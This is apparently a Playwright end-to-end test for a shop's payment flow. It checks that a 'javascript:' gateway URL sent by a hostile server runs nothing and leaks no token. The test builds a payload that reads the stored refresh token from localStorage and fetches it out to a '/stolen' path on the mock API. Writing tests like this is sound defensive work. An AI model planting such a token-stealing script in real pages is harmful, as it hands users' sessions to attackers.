import { askServer } from './support/ask-server';
import { button, skipIntroduction, startSignedIn, visibleText } from './support/app';
import { expect, test } from './support/fixtures';

const ADA = 'ada@example.ng';
const REFRESH_TOKEN_KEY = 'korvani.refresh-token';

test('a javascript: payment page from the server runs nothing and sends no token anywhere', async ({
  page,
  api,
}) => {
  await skipIntroduction(page);
  const ada = await startSignedIn(page, api, ADA);
  const book = await askServer<{ id: string; isDefault: boolean }[]>(api, 'addresses', {
    asUser: ada.id,
  });
  const { orderNumber } = await askServer<{ orderNumber: string }>(api, 'checkout', {
    method: 'POST',
    body: { deliveryAddressId: book.find((address) => address.isDefault)?.id },
    asUser: ada.id,
  });
  const order = await askServer<{ amountOutstanding: string }>(api, `orders/${orderNumber}`, {
    asUser: ada.id,
  });
  // What a hostile or broken server could name as the gateway's page: a script that reads the
  // stored refresh token and sends it out.
  const theft = `javascript:fetch(${JSON.stringify(`${api.baseUrl}/stolen?token=`)}+localStorage.getItem(${JSON.stringify(REFRESH_TOKEN_KEY)}))`;
  api.faults.inject(
    { method: 'POST', path: 'orders/{orderNumber}/payments' },
    {
      kind: 'body',
      status: 201,
      contentType: 'application/json',
      body: JSON.stringify({
        reference: 'PAY-HOSTILE',
        provider: 'PAYSTACK',
        authorizationUrl: theft,
        statusLabel: 'Awaiting payment',
        amountExpected: order.amountOutstanding,
      }),
    },
  );
  const sent: string[] = [];
  page.context().on('request', (request) => sent.push(request.url()));
  const popups: string[] = [];
  page.context().on('page', (opened) => popups.push(opened.url()));

  await page.goto(`/checkout/payment?orderNumber=${encodeURIComponent(orderNumber)}`);
  await button(page, /^Pay ₦/).click();

  await expect(
    visibleText(page, 'This payment attempt has no gateway page. Start a new payment.'),
  ).toBeVisible();
  await expect(button(page, 'Continue payment')).toBeVisible();
  const refreshToken = await page.evaluate((key) => localStorage.getItem(key), REFRESH_TOKEN_KEY);
  expect(refreshToken).toBeTruthy();
  expect(popups).toEqual([]);
  expect(api.log.entries().filter((entry) => entry.path.startsWith('stolen'))).toEqual([]);
  expect(sent.filter((url) => url.includes(refreshToken ?? '-'))).toEqual([]);
});
